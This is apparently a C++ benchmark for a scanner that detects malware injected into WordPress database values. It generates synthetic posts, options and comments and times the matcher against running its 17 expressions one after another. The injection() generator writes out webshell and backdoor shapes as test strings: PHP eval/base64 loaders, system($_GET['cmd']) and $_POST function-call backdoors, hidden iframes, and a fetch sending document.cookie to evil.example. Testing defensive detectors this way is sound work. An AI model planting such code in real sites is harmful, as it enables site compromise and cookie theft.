// Throughput of the matcher alone, in MB/s of value text, on generated corpora: a realistic
// mix of WordPress-shaped values, text dense with matches, 10 MB values and adversarial text.
// Each corpus is also run through the 17 expressions one after another, the baseline.

#include <benchmark/benchmark.h>
#include <re2/re2.h>

#include <cstdio>
#include <cstdlib>
#include <memory>
#include <random>
#include <string>
#include <vector>

#include "detect/batch_window.h"
#include "detect/catalogue.h"
#include "detect/matcher.h"
#include "detect/matcher_pool.h"
#include "detect/row_batch.h"
#include "text/utf8.h"

namespace {

using sqlsift::Match;
using sqlsift::Matcher;
using sqlsift::Selection;

// A list of values with a running total of their bytes. The generators stop on that total and the
// runners derive MB/s from it, so values have to go in through add for the two to agree.
struct Corpus {
  std::vector<std::string> values;
  size_t bytes = 0;
  void add(std::string v) {
    // The size is taken before the move on the next line, since v has no reliable length
    // afterwards.
    bytes += v.size();
    values.push_back(std::move(v));
  }
};

// Random text from a seeded engine, so that one build produces the same corpus on each run and
// results stay comparable. Each draw advances the shared engine: adding, removing or reordering
// one changes all the text that follows it.
class Gen {
 public:
  explicit Gen(uint32_t seed) : rng_(seed) {}
  // Gives 0 to n - 1. n must not be zero, as it is the divisor.
  size_t below(size_t n) { return rng_() % n; }
  // The draw lies in [0, 1), so p = 0 never holds and p = 0.3 holds about three times in ten.
  bool chance(double p) { return std::uniform_real_distribution<>(0, 1)(rng_) < p; }
  const char* pick(const std::vector<const char*>& v) { return v[below(v.size())]; }

  // Ordinary words mixed with near misses such as "evaluation", "assertive" and "executive", which
  // contain function names without being calls, and with multi-byte UTF-8, so that a matcher meets
  // false starts and non-ASCII text.
  std::string word() {
    // One literal is split before its final "e" because a hex escape takes in every hex digit that
    // follows; unsplit, the e would become part of \x9F.
    static const std::vector<const char*> words = {
        "the",
        "of",
        "and",
        "to",
        "in",
        "is",
        "for",
        "that",
        "with",
        "on",
        "as",
        "was",
        "by",
        "this",
        "are",
        "from",
        "at",
        "or",
        "an",
        "be",
        "we",
        "you",
        "have",
        "not",
        "your",
        "garden",
        "recipe",
        "season",
        "travel",
        "photo",
        "review",
        "update",
        "system",
        "evaluation",
        "assertive",
        "executive",
        "scripture",
        "onboarding",
        "shell",
        "hacker",
        "download",
        "function",
        "error",
        "report",
        "cookie",
        "request",
        "post",
        "get",
        "caf\xC3\xA9",
        "na\xC3\xAFve",
        "\xE2\x80\x9Cquoted\xE2\x80\x9D",
        "stra\xC3\x9F"
        "e",
        "\xD0\xBF\xD1\x80\xD0\xB8\xD0\xB2\xD0\xB5\xD1\x82",
        "2024",
        "10%",
        "$19.99",
        "e-mail",
        "(see",
        "below)",
        "width",
        "height",
        "java",
        "on-load",
        "x-ray"};
    return pick(words);
  }

  // 6 to 19 words. The end mark carries a trailing space, so callers can join sentences without a
  // separator.
  std::string sentence() {
    std::string s;
    const size_t n = 6 + below(14);
    for (size_t i = 0; i < n; ++i) {
      if (i) s += ' ';
      s += word();
    }
    return s + (chance(0.8) ? ". " : "? ");
  }

  std::string url() {
    static const std::vector<const char*> hosts = {"example.com", "cdn.example.org",
                                                   "blog.example.net", "img.example.com"};
    // The leading std::string makes the first + a string concatenation; two character pointers
    // cannot be added.
    std::string u = std::string("https://") + pick(hosts) + "/" + std::to_string(2000 + below(25)) +
                    "/" + std::to_string(1 + below(12)) + "/" + word() + "-" + word();
    if (chance(0.3)) u += "?utm_source=feed&utm_medium=rss&id=" + std::to_string(below(99999));
    return u;
  }

  // Long HTML content of a post.
  std::string post() {
    std::string s;
    // 2 to 31 blocks, which spreads the posts over a wide range of lengths.
    const size_t paragraphs = 2 + below(30);
    for (size_t p = 0; p < paragraphs; ++p) {
      // Heading, figure and list take one draw in eight each; the other five fall to the default,
      // so paragraphs dominate.
      switch (below(8)) {
        case 0:
          s += "<h2 class=\"wp-block-heading\">" + sentence() + "</h2>\n";
          break;
        case 1:
          s += "<figure class=\"wp-block-image size-large\"><img src=\"" + url() + ".jpg\" alt=\"" +
               word() +
               "\" width=\"1024\" height=\"768\" loading=\"lazy\" "
               "/></figure>\n";
          break;
        case 2:
          s += "<ul>\n";
          // The item count is drawn in the loop's initialiser, once per list. Drawn in the
          // condition it would change at every step and use up further random numbers.
          for (size_t i = 0, n = 2 + below(5); i < n; ++i) s += "<li>" + sentence() + "</li>\n";
          s += "</ul>\n";
          break;
        default: {
          s += "<!-- wp:paragraph -->\n<p>";
          for (size_t i = 0, n = 1 + below(6); i < n; ++i) {
            s += sentence();
            if (chance(0.3)) s += "<a href=\"" + url() + "\" target=\"_blank\">" + word() + "</a> ";
            if (chance(0.2)) s += "<strong>" + word() + "</strong> ";
            if (chance(0.1)) s += "(" + word() + ": " + word() + ") ";
          }
          s += "</p>\n<!-- /wp:paragraph -->\n";
        }
      }
    }
    return s;
  }

  // A PHP-serialized array as WordPress stores options and meta.
  std::string serialized(int depth = 0) {
    // 1 to 12 entries at the top and 1 to 6 in nested arrays. The number is drawn first because
    // the format states it ahead of the entries.
    const size_t n = 1 + below(depth ? 6 : 12);
    std::string s = "a:" + std::to_string(n) + ":{";
    for (size_t i = 0; i < n; ++i) {
      std::string key = word() + "_" + word();
      // PHP string lengths count bytes, which is what size() gives: the key "café_the" has 8
      // characters but is written as s:9, since é takes two bytes.
      s += "s:" + std::to_string(key.size()) + ":\"" + key + "\";";
      // Case 4, the nested array, can only be drawn while depth is below 2, which ends the
      // recursion: a call from depth 0 gives at most three levels. Cases 2 and 3 both fall to the
      // default, so strings are the commonest entry.
      switch (below(depth < 2 ? 5 : 4)) {
        case 0:
          s += "i:" + std::to_string(below(100000)) + ";";
          break;
        case 1:
          s += std::string("b:") + (chance(0.5) ? "1" : "0") + ";";
          break;
        case 4:
          s += serialized(depth + 1);
          break;
        default: {
          std::string v = chance(0.5) ? url() : sentence();
          s += "s:" + std::to_string(v.size()) + ":\"" + v + "\";";
        }
      }
    }
    return s + "}";
  }

  std::string comment() {
    std::string s;
    for (size_t i = 0, n = 1 + below(5); i < n; ++i) s += sentence();
    return s;
  }

  // Five kinds with equal chances. Arrays start at depth 1, which keeps them to 6 entries and one
  // further level, smaller than the options that serialized() makes from depth 0.
  std::string meta() {
    switch (below(5)) {
      case 0:
        return std::to_string(below(1000000));
      case 1:
        return url();
      case 2:
        return serialized(1);
      case 3:
        return "{\"" + word() + "\":\"" + word() + "\",\"count\":" + std::to_string(below(99)) +
               "}";
      default:
        return word() + " " + word();
    }
  }

  // Exactly n symbols without padding; callers that want "=" add it themselves.
  std::string base64(size_t n) {
    static const char alphabet[] =
        "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
    std::string s(n, 'A');
    // The array has 65 elements with its terminator; drawing below 64 keeps the zero byte out.
    for (char& c : s) c = alphabet[below(64)];
    return s;
  }

  // Real-world injection shapes.
  std::string injection() {
    // Ten shapes with equal chances, the last one through the default. Several carry random
    // base64, so repeated draws of one shape still differ in content and length.
    switch (below(10)) {
      case 0:
        return "<?php eval(base64_decode('" + base64(40 + below(400)) + "')); ?>";
      case 1:
        return "<?php @eval(gzinflate(str_rot13(base64_decode('" + base64(300) + "=')))); ?>";
      case 2:
        return "<iframe src=\"https://evil.example/x\" width=\"1\" height=0 "
               "style=\"visibility:hidden\"></iframe>";
      case 3:
        return "<script>var s=document.createElement('script');s.src='https://evil.example/"
               "j.js';document.head.appendChild(s);</script>";
      case 4:
        return "<a href=\"javascript:window.location='https://evil.example'\">click</a>";
      case 5:
        return "<img src=x onerror=\"fetch('https://evil.example/'+document.cookie)\">";
      case 6:
        return "<?php if(isset($_POST['c'])){$_POST['c']($_POST['d']);} ?>";
      case 7:
        // The backslashes are doubled so that the value holds the escape sequences as text, the
        // way they stand in PHP source, and not the bytes they denote.
        return "<?php error_reporting(0); $f=\"\\x62\\x61\\x73\\x65\\x36\\x34\"; $f($x); ?>";
      case 8:
        return "/* WSO webshell 2.5 */ " + base64(220 + below(2000));
      default:
        return "<?php $a = 'sys'.'tem'; $a($_GET['cmd']); /* c99 backdoor */ ?>";
    }
  }

  std::string infect(std::string v) {
    // The + 1 allows the position after the last byte and makes an empty value work: below(1) is
    // 0. The position counts bytes, so it can fall inside a multi-byte character and leave the
    // value invalid as UTF-8.
    const size_t at = below(v.size() + 1);
    return v.insert(at, injection());
  }

 private:
  std::mt19937 rng_;
};

// Posts, options, comments and meta rows in about the proportions of a WordPress site, one
// value in a thousand infected.
const Corpus& realistic() {
  // Built on the first call and kept until exit. The library may call a benchmark function several
  // times to settle its iteration count, and the static spares rebuilding 64 MB each time.
  static const Corpus corpus = [] {
    Corpus c;
    Gen g(2024);
    // The total is tested before a value is made, so the corpus ends with the value that reaches
    // 64 MiB and may pass it by part of that value.
    while (c.bytes < (64u << 20)) {
      std::string v;
      // Of 20 draws, 3 give posts, 2 options, 5 comments and 10 meta values. These are shares of
      // the number of values; by bytes, the long posts weigh far more.
      const size_t kind = g.below(20);
      if (kind < 3) {
        v = g.post();
      } else if (kind < 5) {
        v = g.serialized();
      } else if (kind < 10) {
        v = g.comment();
      } else {
        v = g.meta();
      }
      if (g.chance(0.001)) v = g.infect(std::move(v));
      c.add(std::move(v));
    }
    return c;
  }();
  return corpus;
}

// Injections between sentences, in values of valueBytes, totalBytes in all.
Corpus injections(uint32_t seed, size_t totalBytes, size_t valueBytes) {
  Corpus c;
  Gen g(seed);
  // Whole pieces are appended until a value reaches valueBytes, so values come out somewhat longer
  // than asked and the corpus somewhat larger than totalBytes.
  while (c.bytes < totalBytes) {
    std::string v;
    while (v.size() < valueBytes) v += g.injection() + "\n" + g.sentence();
    c.add(std::move(v));
  }
  return c;
}

const Corpus& dense() {
  // 16 MiB in values of at least 4 KiB makes at most 4096 values. The seed differs from that of
  // denseSnippets, so the two hold different text.
  static const Corpus corpus = injections(7, 16u << 20, 4096);
  return corpus;
}

// The dense corpus's text in snippets of 64 KB, as the dense data set holds them, 64 MB in all:
// enough batches that every thread of a pool has many.
const Corpus& denseSnippets() {
  static const Corpus corpus = injections(8, 64u << 20, 64u << 10);
  return corpus;
}

// One 10 MB post with an injection near its end, and one 10 MB base64 blob.
const Corpus& tenMegabytes() {
  static const Corpus corpus = [] {
    Corpus c;
    Gen g(10);
    std::string post;
    while (post.size() < (10u << 20)) post += g.post();
    // 1000 bytes before the end, so nearly the whole value has to be read before this injection is
    // met. The subtraction cannot wrap, as the loop above leaves at least 10 MiB.
    post.insert(post.size() - 1000, g.injection());
    c.add(std::move(post));
    // Apart from the padding this is one unbroken run of base64 symbols, with no space or line
    // break at which a long-run expression could give up early.
    c.add(g.base64(10u << 20) + "==");
    return c;
  }();
  return corpus;
}

// Text built to make automata work: many partial matches, base64-alphabet runs just short of
// 200 and long ones, unclosed script elements and comments.
const Corpus& adversarial() {
  static const Corpus corpus = [] {
    Corpus c;
    Gen g(13);
    // Fragments that mostly stop just before or after the character that would decide a match.
    // They are joined at random, so whole matches may still form by chance.
    const std::vector<const char*> partial = {"eval ",
                                              "assert",
                                              "create_function",
                                              "shell_exec",
                                              "system ",
                                              "base64_decode ",
                                              "gzinflate",
                                              "str_rot13",
                                              "<script ",
                                              "<script src=",
                                              "<SCRIPT>",
                                              "</scrip",
                                              "<iframe ",
                                              "hidden ",
                                              "width=0 ",
                                              "javascript",
                                              "javascript: ",
                                              "onload",
                                              "onerror ",
                                              "onclick",
                                              "$_GET[",
                                              "$_POST['a'",
                                              "] (",
                                              "error_reporting (",
                                              "$",
                                              "$a ",
                                              "/*",
                                              "/* shell",
                                              " hack ",
                                              "c99 ",
                                              "*",
                                              "\\x",
                                              "\\x4",
                                              "=",
                                              "\"",
                                              "'",
                                              "> ",
                                              "\n"};
    while (c.bytes < (16u << 20)) {
      std::string v;
      // 1024 to 66559 bytes, so that short and long values both occur.
      const size_t target = 1024 + g.below(64 * 1024);
      while (v.size() < target) {
        // One draw in six gives a short run, one a long run, and the other four a fragment.
        switch (g.below(6)) {
          case 0:
            // 150 to 198 symbols, closed by a space that is outside the alphabet. The run stays
            // under 200 unless symbols directly before it join on.
            v += g.base64(150 + g.below(49)) + " ";
            break;
          case 1:
            // 200 to 4199 symbols with no space after them, so the run can flow into the next
            // piece.
            v += g.base64(200 + g.below(4000));
            break;
          default:
            v += g.pick(partial);
        }
      }
      c.add(std::move(v));
    }
    return c;
  }();
  return corpus;
}

// The case least kind to a prefilter: every entry matches at both ends of a long value, so
// every entry has to be searched through the whole of it, as one after another does.
const Corpus& matchesAtBothEnds() {
  static const Corpus corpus = [] {
    Corpus c;
    Gen g(17);
    std::string all;
    // Ten random draws can repeat some shapes and miss others; the fixed text on the next line is
    // added whatever was drawn.
    for (int i = 0; i < 10; ++i) all += g.injection() + " ";
    all += "<iframe hidden> /* r57 */ javascript:x \\x41 error_reporting(0) assert( exec( ";
    while (c.bytes < (16u << 20)) {
      // The same block opens and closes the value, with at least 256 KiB in between counting the
      // first block. A search that stops after its first hit would see only the start; one that
      // collects matches has to cross all the filler.
      std::string v = all;
      while (v.size() < 256 * 1024) v += g.post();
      c.add(v + all);
    }
    return c;
  }();
  return corpus;
}

// Has to run before a Matcher is made or a pattern's Regex is used. On failure the message is
// printed and the whole process ends with status 1, so no figures are reported for a catalogue
// that was not built.
void requireCatalogue() {
  if (auto built = sqlsift::buildCatalogue(); !built) {
    std::fprintf(stderr, "%s\n", built.error().message.c_str());
    std::exit(1);
  }
}

void runMatcher(benchmark::State& state, const Corpus& corpus) {
  requireCatalogue();
  // Selection().set() turns on every entry. The matcher and the result vector are made before the
  // timed loop, so their construction is not measured and they are reused from value to value.
  Matcher matcher(Selection().set());
  std::vector<Match> out;
  size_t matches = 0;
  for (auto _ : state) {
    for (const std::string& v : corpus.values) {
      matcher.find(v, out);
      // Adding out.size() after each value relies on find replacing what the previous value left
      // in out.
      matches += out.size();
    }
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * corpus.bytes));
  // Divided by the iterations because their number varies from run to run. The figure can then be
  // held against the one from runOneAfterAnother on the same corpus.
  state.counters["matches/iter"] =
      benchmark::Counter(static_cast<double>(matches) / static_cast<double>(state.iterations()));
}

// The 17 expressions one after another on every value, each from the start of the text.
void runOneAfterAnother(benchmark::State& state, const Corpus& corpus) {
  requireCatalogue();
  // Declared outside the loops so that its storage is reused, and so that it outlives the view
  // that is pointed at it below.
  std::string cleaned;
  size_t matches = 0;
  for (auto _ : state) {
    for (const std::string& v : corpus.values) {
      std::string_view text = v;
      // The repair is part of the timed work. An infected value can need it when the injection has
      // split a character.
      if (!sqlsift::isValidUtf8(text)) {
        sqlsift::replaceInvalidUtf8(text, '\x01', cleaned);
        text = cleaned;
      }
      // The whole text is passed along with a start offset, not a shortened tail, so that ^ and
      // word boundaries still take account of what stands before pos.
      const re2::StringPiece whole(text.data(), text.size());
      for (const sqlsift::Pattern& p : sqlsift::patterns) {
        size_t pos = 0;
        // The cap bounds the work per expression and value; a text full of matches stops here
        // after kMaxMatchesPerEntry of them.
        for (size_t n = 0; n < sqlsift::kMaxMatchesPerEntry; ++n) {
          re2::StringPiece m;
          // One submatch asks for the overall match only, which spares RE2 the work of locating
          // capture groups.
          if (!p.Regex->Match(whole, pos, text.size(), RE2::UNANCHORED, &m, 1)) break;
          // m points into text, so the pointer difference is its offset. A match of 5 bytes at
          // offset 10 sets pos to 15, and the next search starts there, so matches of one
          // expression do not overlap.
          pos = static_cast<size_t>(m.data() - text.data()) + m.size();
          ++matches;
        }
      }
    }
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * corpus.bytes));
  state.counters["matches/iter"] =
      benchmark::Counter(static_cast<double>(matches) / static_cast<double>(state.iterations()));
}

// The invalid-byte check alone, to compare with the matching.
void runUtf8Check(benchmark::State& state, const Corpus& corpus) {
  size_t valid = 0;
  for (auto _ : state) {
    for (const std::string& v : corpus.values) valid += sqlsift::isValidUtf8(v);
  }
  // Without a use of the sum the compiler could drop the checks and the loop would time nothing.
  benchmark::DoNotOptimize(valid);
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * corpus.bytes));
}

// Findings are only counted: what is measured is the matching and the batches' way through the
// pool.
class CountingSink : public sqlsift::FindingSink {
 public:
  // All four overrides are empty, so neither encoding nor output enters the measurement; the
  // number of findings comes from the window's tally.
  void encode(const sqlsift::FindingView&, sqlsift::FindingBatch&) const override {}
  void append(sqlsift::FindingBatch&&) override {}
  void beginTable() override {}
  void dropTable() override {}
};

// The corpus in batches of about 256 KiB through a pool of state.range(0) threads, as the table
// scan hands them over; wall time, so that the speed-up over one thread shows.
void runPool(benchmark::State& state, const Corpus& corpus) {
  requireCatalogue();
  // Made once, ahead of the timed loop, so that starting the threads is not measured.
  sqlsift::MatcherPool pool(static_cast<size_t>(state.range(0)));
  CountingSink sink;
  const std::vector<std::string> columns = {"body"};
  // The shape keeps the address of columns, which therefore has to stay alive as long as the shape
  // is in use.
  const sqlsift::TableShape shape{"t", &columns, Selection().set()};
  int64_t findings = 0;
  for (auto _ : state) {
    // A new window for each iteration, so its tally covers one pass and can simply be added to
    // findings.
    sqlsift::BatchWindow window(pool, shape, sink);
    sqlsift::RowBatch batch;
    for (const std::string& v : corpus.values) {
      // Held where it lies, as the scan holds values in the read buffer: the corpus outlives
      // the batch, so the holder owns nothing.
      const sqlsift::db::HeldBuffer memory{
          std::shared_ptr<const char[]>(std::shared_ptr<void>(), v.data()), v.size()};
      batch.addRow("", &memory);
      // Column 0 is "body", the only one in the shape: every corpus value becomes a row with a
      // single value.
      batch.addValue(0, v);
      // Tested after the value is added, so a batch closes with the value that takes it to 256 KiB
      // and may exceed that by part of the value.
      if (batch.bytes() >= (256u << 10)) {
        window.submit(std::move(batch));
        // The old batch has been moved from; a new one gives the following rows a known empty
        // start.
        batch = sqlsift::RowBatch();
      }
    }
    // Hands over the rows left since the last full batch. It runs unconditionally, so this batch
    // is empty when the last value happened to close one.
    window.submit(std::move(batch));
    // finish comes before the tally is read, and inside the timed loop, so that completing the
    // batches counts towards the iteration.
    window.finish();
    findings += window.tally().findings;
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * corpus.bytes));
  state.counters["findings/iter"] =
      benchmark::Counter(static_cast<double>(findings) / static_cast<double>(state.iterations()));
}

// The corpus is an argument and so is built before the runner starts its timed loop. A corpus is
// only generated when a benchmark that uses it runs, which keeps filtered runs quick to start.
void BM_Matcher_Realistic(benchmark::State& s) { runMatcher(s, realistic()); }
void BM_Pool_Dense(benchmark::State& s) { runPool(s, dense()); }
void BM_Pool_DenseSnippets(benchmark::State& s) { runPool(s, denseSnippets()); }
void BM_Pool_Realistic(benchmark::State& s) { runPool(s, realistic()); }
void BM_Matcher_Dense(benchmark::State& s) { runMatcher(s, dense()); }
void BM_Matcher_TenMegabytes(benchmark::State& s) { runMatcher(s, tenMegabytes()); }
void BM_Matcher_Adversarial(benchmark::State& s) { runMatcher(s, adversarial()); }
void BM_OneAfterAnother_Realistic(benchmark::State& s) { runOneAfterAnother(s, realistic()); }
void BM_OneAfterAnother_Dense(benchmark::State& s) { runOneAfterAnother(s, dense()); }
void BM_OneAfterAnother_TenMegabytes(benchmark::State& s) { runOneAfterAnother(s, tenMegabytes()); }
void BM_OneAfterAnother_Adversarial(benchmark::State& s) { runOneAfterAnother(s, adversarial()); }
void BM_Matcher_MatchesAtBothEnds(benchmark::State& s) { runMatcher(s, matchesAtBothEnds()); }
void BM_OneAfterAnother_MatchesAtBothEnds(benchmark::State& s) {
  runOneAfterAnother(s, matchesAtBothEnds());
}
void BM_Utf8Check_Realistic(benchmark::State& s) { runUtf8Check(s, realistic()); }
void BM_Utf8Check_TenMegabytes(benchmark::State& s) { runUtf8Check(s, tenMegabytes()); }

// Each matcher benchmark is registered next to its baseline on the same corpus, which puts the two
// results on neighbouring lines of the report.
BENCHMARK(BM_Matcher_Realistic)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_OneAfterAnother_Realistic)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Matcher_Dense)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_OneAfterAnother_Dense)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Matcher_TenMegabytes)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_OneAfterAnother_TenMegabytes)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Matcher_Adversarial)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_OneAfterAnother_Adversarial)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Matcher_MatchesAtBothEnds)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_OneAfterAnother_MatchesAtBothEnds)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Utf8Check_Realistic)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Utf8Check_TenMegabytes)->Unit(benchmark::kMillisecond);
// The argument is the number of threads. Real time is needed because the default is the CPU time
// of the calling thread, which leaves out the work done by the pool; the speed-up is the time for
// 1 divided by the time for n.
BENCHMARK(BM_Pool_Dense)->Arg(1)->Arg(2)->Arg(4)->Arg(8)->UseRealTime()->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Pool_DenseSnippets)->Arg(1)->Arg(2)->Arg(4)->Arg(8)->UseRealTime()->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Pool_Realistic)->Arg(1)->Arg(8)->UseRealTime()->Unit(benchmark::kMillisecond);

}  // namespace

BENCHMARK_MAIN();
